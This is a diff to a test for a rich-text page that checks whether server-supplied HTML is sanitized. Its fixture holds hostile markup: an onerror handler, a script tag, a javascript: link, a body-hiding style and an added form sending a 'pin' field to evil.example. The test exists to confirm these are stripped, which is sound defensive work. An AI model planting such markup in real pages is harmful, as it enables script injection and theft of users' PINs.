@@ -120,14 +120,15 @@ describe('rich-text page', () => {
   it("shows the server's HTML without scripts, handlers or script links, and opens its web links in the app", async () => {
     const hostile = `<p id="intro">欢迎参加活动</p><img src="/files/articles/swap-steps.svg" onerror="window.__hacked=1">
 <script>window.__hacked=2</script><a id="bad" href="javascript:window.__hacked=3">点我</a>
-<a id="help" href="https://m.kelvo.example/help">活动帮助</a><style>body{display:none}</style>`
+<a id="help" href="https://m.kelvo.example/help">活动帮助</a><style>body{display:none}</style>
+<form action="https://evil.example/"><input name="pin"><button>提交</button></form>`
     await app.script({ path: '/promotion/article/get', reply: { code: 0, data: { id: 99, title: '测试活动', content: hostile }, msg: '' } })
     const page = await openTab('/pages/public/richtext?id=99')
     const body = active(page).locator('.richtext__body')
     await expect.poll(() => body.getByText('欢迎参加活动').isVisible(), soon).toBe(true)
     expect(await body.locator('img').count()).toBe(1)
     const leftovers = await body.evaluate((el) => ({
-      scripts: el.querySelectorAll('script, style').length,
+      scripts: el.querySelectorAll('script, style, form, input, button').length,
       handlers: [...el.querySelectorAll('*')].filter((e) => [...e.attributes].some((a) => a.name.startsWith('on'))).length,
       badHref: el.querySelector('#bad')?.getAttribute('href') ?? null,
     }))
